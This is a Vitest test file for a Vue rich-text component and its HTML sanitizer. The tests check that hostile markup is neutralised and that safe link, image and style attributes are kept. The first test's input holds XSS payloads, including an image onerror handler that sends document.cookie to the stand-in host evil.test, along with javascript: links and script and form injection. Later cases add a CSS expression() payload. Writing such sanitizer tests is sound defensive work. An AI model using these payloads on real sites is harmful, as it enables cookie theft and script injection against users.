import { describe, it, expect } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'
import { cleanStyle, sanitizeHtml } from './sanitize'

const render = (content: string) => mount(RichText, { props: { content } })

describe('RichText', () => {
  it('renders a hostile document inert: no handlers, no scripts, no javascript: links', () => {
    const doc = `
      <h2 onclick="steal()">用户协议</h2>
      <img src=x onerror="fetch('https://evil.test/?c='+document.cookie)">
      <a href="javascript:alert(1)">点我</a>
      <a href=" JaVaScRiPt:alert(1)">再点</a>
      <script>window.hacked = true</script>
      <object data="https://evil.test/x.swf"></object>
      <form action="https://evil.test"><input name="pwd"></form>
      <p style="position:fixed;top:0;color:red;background:url(https://evil.test/x.png)">正文</p>`
    const wrapper = render(doc)
    const html = wrapper.html()
    expect(html).not.toMatch(/onerror|onclick|<script|<object|<form|<input|javascript:/i)
    expect(wrapper.find('img').exists()).toBe(false)
    const links = wrapper.findAll('a')
    expect(links.map((a) => a.text())).toEqual(['点我', '再点'])
    expect(links.every((a) => a.attributes('href') === undefined)).toBe(true)
    expect(wrapper.find('p').attributes('style')).toBe('color:red')
    expect(wrapper.text()).toContain('用户协议')
  })

  it('opens http(s) links in a new context without a referrer or an opener', () => {
    const wrapper = render('<a href="https://www.veloma.test/help" target="_self" rel="opener">帮助中心</a>')
    const a = wrapper.get('a')
    expect(a.attributes()).toMatchObject({ href: 'https://www.veloma.test/help', target: '_blank', rel: 'noopener noreferrer' })
  })

  it.each([
    ['https://oss.veloma.test/a.png', true],
    ['http://oss.veloma.test/a.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['javascript:alert(1)', false],
    ['//evil.test/a.png', false],
    ['/relative.png', false],
  ])('keeps an image from %s: %s', (src, kept) => {
    const wrapper = render(`<p>前<img src="${src}" alt="图">后</p>`)
    expect(wrapper.find('img').exists()).toBe(kept)
    expect(wrapper.text()).toBe('前后')
  })

  it('keeps the document formatting an agreement needs', () => {
    const out = sanitizeHtml('<html><head><title>t</title><style>body{display:none}</style></head><body><h1 id="top" class="x">标题</h1><ol><li><strong>第一条</strong></li></ol><table><tr><td colspan="2">表</td></tr></table></body></html>')
    expect(out).toBe('<h1>标题</h1><ol><li><strong>第一条</strong></li></ol><table><tbody><tr><td colspan="2">表</td></tr></tbody></table>')
  })

  it.each([
    ['color: #333; font-size: 14px', 'color: #333; font-size: 14px'],
    ['position: absolute; z-index: 9999; text-align: center', 'text-align: center'],
    ['background-color: expression(alert(1))', ''],
    ['font-family: "a\\"b"', ''],
    ['color', ''],
  ])('style %j keeps %j', (input, expected) => {
    expect(cleanStyle(input)).toBe(expected)
  })

  it('shows nothing for empty content', () => {
    expect(render('').find('.rich-text').element.innerHTML).toBe('')
    expect(sanitizeHtml(null)).toBe('')
  })
})
